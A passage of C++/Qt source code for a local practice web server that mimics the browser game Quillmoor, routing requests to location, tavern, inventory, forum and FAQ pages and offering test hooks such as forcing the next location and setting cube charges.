            if (rest == QLatin1String("level-up.htm"))
                return Html(LocationPage(id, QStringLiteral("You seek out tougher foes.")));
            if (rest == QLatin1String("level-down.htm"))
                return Html(LocationPage(id, QStringLiteral("You look for easier prey.")));
            if (rest == QLatin1String("tavern/"))
                return Html(TavernPage(id));
            if (rest == QLatin1String("framed/"))
                return Html(FramedLocationPage(id));
            // A missing or unreadable count becomes 0, which gives a clock that does not reload.
            if (rest == QLatin1String("frame-clock/"))
                return Html(FrameClockPage(
                    id, request.query().queryItemValue(QStringLiteral("left")).toInt()));
            if (rest == QLatin1String("onward/"))
                return Html(OnwardPage(id));
            if (rest == QLatin1String("inventory/"))
                return Html(InventoryPage(id));
            // A number too long for an int becomes 0, which no item has as numbering starts at 1,
            // so the page says that there is no such item.
            if (const QRegularExpressionMatch r = recyclePath.match(rest); r.hasMatch())
                return Html(RecyclePage(id, r.captured(1).toInt()));
            // The keys end in a slash and must match in full, so "spend" without one gets the 404
            // page.
            if (CharacterPages.contains(rest))
                return Html(CharacterPage(id, CharacterPages.value(rest)));
            // A path below a character ends here at the latest and is not tried against the tests
            // further down.
            return NotFound();
        }
        if (path == QLatin1String("/"))
            return Html(StartPage(
                request.query().queryItemValue(QStringLiteral("ref"), QUrl::FullyDecoded)));
        // Any name and password lead to the character list, as the form's content is not looked
        // at.
        if (path == QLatin1String("/login/"))
            return Redirect(QStringLiteral("/characters/"));
        if (path == QLatin1String("/characters/"))
            return Html(CharacterListPage());
        if (path == QLatin1String("/logout/"))
            return Html(GamePage(QStringLiteral("Logged out"), QString(),
                                 QStringLiteral("<p>You have left Quillmoor. "
                                                "<a href=\"/\">Log in again</a></p>")));
        // Handles /faq/ itself; faqPath below needs at least one character after it, so the two do
        // not overlap.
        if (SitePages.contains(path)) {
            const QString title = SitePages.value(path);
            return Html(GamePage(title, QString(),
                                 "<h3>" + Esc(title) +
                                     "</h3>\n<p>Nothing to see here yet. "
                                     "<a href=\"/faq/cube/\">About the cube</a></p>"));
        }
        if (const QRegularExpressionMatch m = faqPath.match(path); m.hasMatch())
            return Html(
                GamePage("FAQ: " + m.captured(1), QString(),
                         "<h3>FAQ: " + Esc(m.captured(1)) + "</h3>\n<p>Ask in the forums.</p>"));
        if (const QRegularExpressionMatch m = championPath.match(path); m.hasMatch())
            return Html(GamePage(QStringLiteral("Champion"), QString(),
                                 QStringLiteral("<h3>%1</h3>\n<p>A champion of Quillmoor.</p>")
                                     .arg(Esc(CharacterName(m.captured(1))))));
        if (path == QLatin1String("/forums/"))
            return Html(ForumPage(QString()));
        if (const QRegularExpressionMatch m = forumPath.match(path); m.hasMatch())
            return Html(ForumPage(m.captured(1)));
        if (path == QLatin1String("/frames/ad/"))
            return Html(PlainPage(QStringLiteral("Advertisement"),
                                  QStringLiteral("<p class=\"ad\">Drink Beer Dragon Ale!</p>")));
        // An unknown power falls through to the 404 page, but its request is already in the log.
        if (const QRegularExpressionMatch m = powerPath.match(path);
            m.hasMatch() && PowerNames.contains(m.captured(1)))
            return QHttpServerResponse("text/plain", QByteArray("ok"));
        return NotFound();
    }
};

// The pointer to this object is merely stored while TImpl is being built; it is first used when a
// request is recorded.
TPracticeSite::TPracticeSite(const QString& zonesFile, quint32 seed, QObject* parent)
    : QObject(parent), FImpl(std::make_unique<TImpl>(this, zonesFile, seed))
{}

// Defined here because destroying the unique_ptr needs the complete TImpl.
TPracticeSite::~TPracticeSite() = default;

// Has to succeed before the URLs are used, as they contain port 0 until then. False means that one
// of the two ports could not be opened.
bool TPracticeSite::Listen(quint16 port)
{
    return FImpl->Listen(port);
}

quint16 TPracticeSite::Port() const
{
    return FImpl->FPort;
}

QString TPracticeSite::BaseURL() const
{
    return FImpl->BaseURL();
}

QString TPracticeSite::ForumsBaseURL() const
{
    return FImpl->ForumsBaseURL();
}

QString TPracticeSite::OtherSiteURL() const
{
    return FImpl->OtherSiteURL();
}

// Returns a copy of the list, so requests that arrive later do not change what the caller holds.
QList<TPracticeRequest> TPracticeSite::Requests() const
{
    return FImpl->FRequests;
}

// Empties the log alone; the last location, the inventories and a waiting forced location stay.
void TPracticeSite::ClearRequests()
{
    FImpl->FRequests.clear();
}

// A second call before the next location page replaces the first, as a single location can wait at
// a time.
void TPracticeSite::ForceNextLocation(const TPracticeLocation& location)
{
    FImpl->FForced = location;
}

// Before the first location or tavern page this is a default-made location.
TPracticeLocation TPracticeSite::LastLocation() const
{
    return FImpl->FLast;
}

// Takes the numbers as they are: current charges of 0 or less refuse recycling, and a maximum of 0
// or less hides the cube from the inventory page.
void TPracticeSite::SetCube(int currentCharges, int maximumCharges)
{
    FImpl->FCubeCurrent = currentCharges;
    FImpl->FCubeMaximum = maximumCharges;
}

void TPracticeSite::SetItemCount(int count)
{
    // A negative count is treated as 0, which gives empty inventories.
    FImpl->FItemCount = qMax(0, count);
    // Inventories already shown are made anew, so the next page has exactly this many,
    // numbered from 1 again.
    for (TCharacterState& state : FImpl->FCharacters) {
        // Reset, not cleared: ItemsOf makes new items when there is no list, whereas an empty list
        // would count as already made. The character's zone is kept.
        state.Items.reset();
        state.NextItemNumber = 1;
    }
}
